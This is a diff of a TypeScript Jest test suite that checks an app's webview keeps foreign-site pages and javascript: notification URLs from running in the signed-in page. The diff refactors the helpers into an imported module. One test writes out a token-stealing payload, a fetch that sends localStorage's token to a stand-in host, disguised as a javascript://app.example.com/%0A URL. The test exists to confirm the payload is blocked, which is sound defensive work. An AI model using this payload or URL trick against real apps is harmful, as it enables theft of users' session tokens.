@@ -1,8 +1,17 @@
-import { app, lines, PreviewProcess, signIn, since, type PreviewState } from './previewProcess';
+import {
+  app,
+  other,
+  registrations,
+  servedByTheOtherSite,
+  lines,
+  PreviewProcess,
+  signIn,
+  since,
+  type PreviewState,
+} from './previewProcess';
 
 jest.setTimeout(120_000);
 
-const other = 'https://www.example.org';
 // What the other site's pages keep where the app keeps its token, and its length as the token read would log it.
 const foreignToken = 'chosen-by-another-site';
 const foreignTokenRead = `WEBVIEW TOKEN: ${foreignToken.length}`;
@@ -23,18 +32,6 @@ const startedSince = (state: PreviewState, before: PreviewState) =>
   since(state.pageEvents, before.pageEvents)
     .filter((e) => e.event === 'started')
     .map((e) => e.url);
-const registrations = (state: PreviewState) => state.backendRequests.filter((r) => r.path === '/api/update-app-id');
-
-/** What the other site has been asked for so far, as "METHOD /path". */
-async function servedByTheOtherSite(): Promise<string[]> {
-  const script = `(() => {
-    const request = new XMLHttpRequest();
-    request.open('GET', '${other}/served', false);
-    request.send();
-    return JSON.parse(request.responseText);
-  })()`;
-  return (await preview.post<{ value: string[] }>('evaluate', { script })).value;
-}
 
 /** A page of the app, loaded afresh by the page itself, once it has finished. */
 async function showAppPage(path: string): Promise<PreviewState> {
@@ -73,7 +70,7 @@ describe('a page of another site never takes the app’s place', () => {
     ['a new window', '/forms', '#blank-foreign', `${other}/new-window#kept`, 'asked'],
   ])('%s', async (_door, path, selector, handedOver, how) => {
     const before = await showAppPage(path);
-    const servedBefore = await servedByTheOtherSite();
+    const servedBefore = await servedByTheOtherSite(preview);
     await preview.post('click', { selector });
     const after = await preview.waitFor(
       (s) => launched(s, before).length > 0 && s.url === `${app}${path}` && s.isLoading === false,
@@ -84,7 +81,7 @@ describe('a page of another site never takes the app’s place', () => {
     const foreignStarts = startedSince(after, before).filter((url) => url.startsWith(other));
     if (how === 'asked') {
       expect(foreignStarts).toEqual([]);
-      const served = (await servedByTheOtherSite()).slice(servedBefore.length);
+      const served = (await servedByTheOtherSite(preview)).slice(servedBefore.length);
       expect(served.filter((request) => request.startsWith('GET '))).toEqual([]);
     } else {
       expect(foreignStarts).toEqual([handedOver]);
@@ -113,13 +110,13 @@ describe('a notification’s URL', () => {
 
   it('of javascript: naming the app host runs nothing in the signed-in page', async () => {
     const before = await showAppPage('/home');
-    const servedBefore = await servedByTheOtherSite();
+    const servedBefore = await servedByTheOtherSite(preview);
     const stealing = `fetch('${other}/stolen?' + localStorage.getItem('token'))`;
     await tap(`javascript://app.example.com/%0A${encodeURIComponent(stealing)}`);
     // A second tap, to a page of the app: the first one has been dealt with by the time it shows.
     await tap(`${app}/about`);
     const after = await preview.waitForPage(`${app}/about`);
-    const served = (await servedByTheOtherSite()).slice(servedBefore.length);
+    const served = (await servedByTheOtherSite(preview)).slice(servedBefore.length);
     expect(served).toEqual([]);
     expect(launched(after, before)).toEqual([]);
   });
